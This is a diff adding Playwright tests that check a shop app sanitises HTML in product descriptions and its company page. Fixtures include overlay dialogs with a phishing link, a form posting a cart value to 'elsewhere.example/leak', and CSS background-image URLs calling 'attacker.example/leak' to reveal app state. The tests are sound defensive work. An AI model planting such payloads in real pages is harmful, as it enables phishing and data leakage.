@@ -1,7 +1,7 @@
 import { BrowserContext, Page } from '@playwright/test';
 import { expect, test } from './fixtures';
 import type { Product } from '../src/app/catalog/catalog';
-import { storeCatalog } from './support';
+import { catalogUrl, storeCatalog } from './support';
 
 const view = (page: Page) => page.locator('app-product-view');
 
@@ -100,4 +100,91 @@ test('the link of the company page opens outside the app', async ({ page, contex
   await expect(await opened).toHaveURL('https://orvane.example/about');
   await expect(page).toHaveURL(/\/tabs\/company$/);
   await expect(page.locator('app-company .company-page h2')).toContainText('ORVANE');
+});
+
+/**
+ * Markup that tries to lay a layer over the app or to take its window, and the control a user taps.
+ * The layers reach down over the tab bar from the middle of the screen, so the control stays in view.
+ */
+const takeOvers: { name: string; description: string; tap: string }[] = [
+  {
+    name: 'a button that opens a dialog over the whole app',
+    description:
+      '<button commandfor="d" command="show-modal">Открыть слой</button>' +
+      '<dialog id="d" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);"><a href="https://elsewhere.example/phish">Корзина</a></dialog>',
+    tap: 'Открыть слой',
+  },
+  {
+    name: 'a popover and its button',
+    description:
+      '<button popovertarget="p">Показать слой</button>' +
+      '<div popover id="p" style="position: fixed; inset: 50% 0 0 0; background: rgb(200, 0, 0);">Слой</div>',
+    tap: 'Показать слой',
+  },
+  {
+    name: 'a form that posts its fields elsewhere',
+    description:
+      '<form action="https://elsewhere.example/leak" method="post" target="_top"><input name="cart" value="секрет"><button>Отправить</button></form>',
+    tap: 'Отправить',
+  },
+  {
+    name: "a form that submits to the app's own address",
+    description: '<form><input name="q" value="катетер"><button type="submit">Искать</button></form>',
+    tap: 'Искать',
+  },
+  { name: 'a link to a blank page', description: '<p><a href="about:blank">Пустая страница</a></p>', tap: 'Пустая страница' },
+  {
+    name: 'a link to a page made in the browser',
+    description: '<p><a href="blob:http://127.0.0.1/3f0c">Страница в памяти</a></p>',
+    tap: 'Страница в памяти',
+  },
+];
+
+for (const { name, description, tap } of takeOvers) {
+  test(`the app stays after a tap in the product text: ${name}`, async ({ page, context }) => {
+    const outside: string[] = [];
+    await context.route(/^https:\/\/elsewhere\.example\//, (route) => {
+      outside.push(route.request().url());
+      return route.fulfill({ contentType: 'text/html; charset=utf-8', body: '<title>Снаружи</title>' });
+    });
+    await openProduct(page, { description });
+    const appAddress = page.url();
+    await view(page).getByText(tap, { exact: true }).click();
+
+    // Nothing opened in the top layer, and the tab bar answers taps as it should.
+    expect(await page.evaluate(() => document.querySelectorAll(':modal, :popover-open').length)).toBe(0);
+    expect(page.url()).toBe(appAddress);
+    await expect(view(page).locator('h1.name')).toHaveText('Катетер Фолея');
+    await page.locator('ion-tab-button', { hasText: 'Корзина' }).click();
+    await expect(page).toHaveURL(/\/tabs\/cart$/);
+    await expect(page.locator('app-cart')).toBeVisible();
+    expect(context.pages()).toHaveLength(1);
+    expect(outside).toEqual([]);
+  });
+}
+
+test('a style of the company page cannot tell an outside server what the app shows', async ({ page, context }) => {
+  const outside: string[] = [];
+  await context.route(/^https:\/\/attacker\.example\//, (route) => {
+    outside.push(route.request().url());
+    return route.fulfill({ contentType: 'image/png', body: Buffer.alloc(0) });
+  });
+  await page.route(catalogUrl + 'api/app/company', (route) =>
+    route.fulfill({
+      json: {
+        result:
+          '<style>:root:has(ion-tab-bar) :scope .c1 { background-image: url(https://attacker.example/leak?tabs=1); color: rgb(200, 0, 0); }</style>' +
+          '<p class="c1">Контакты</p><p class="c2" style="background: url(https://attacker.example/leak?inline=1) rgb(0, 0, 200)">Адрес</p>',
+      },
+    }),
+  );
+  await storeCatalog(page, { version: 1, categories: [] });
+  await page.goto('/tabs/company');
+  const contacts = page.locator('app-company .c1');
+  await expect(contacts).toHaveCSS('color', 'rgb(200, 0, 0)');
+  await expect(contacts).toHaveCSS('background-image', 'none');
+  const address = page.locator('app-company .c2');
+  await expect(address).toHaveCSS('background-color', 'rgb(0, 0, 200)');
+  await expect(address).toHaveCSS('background-image', 'none');
+  expect(outside).toEqual([]);
 });
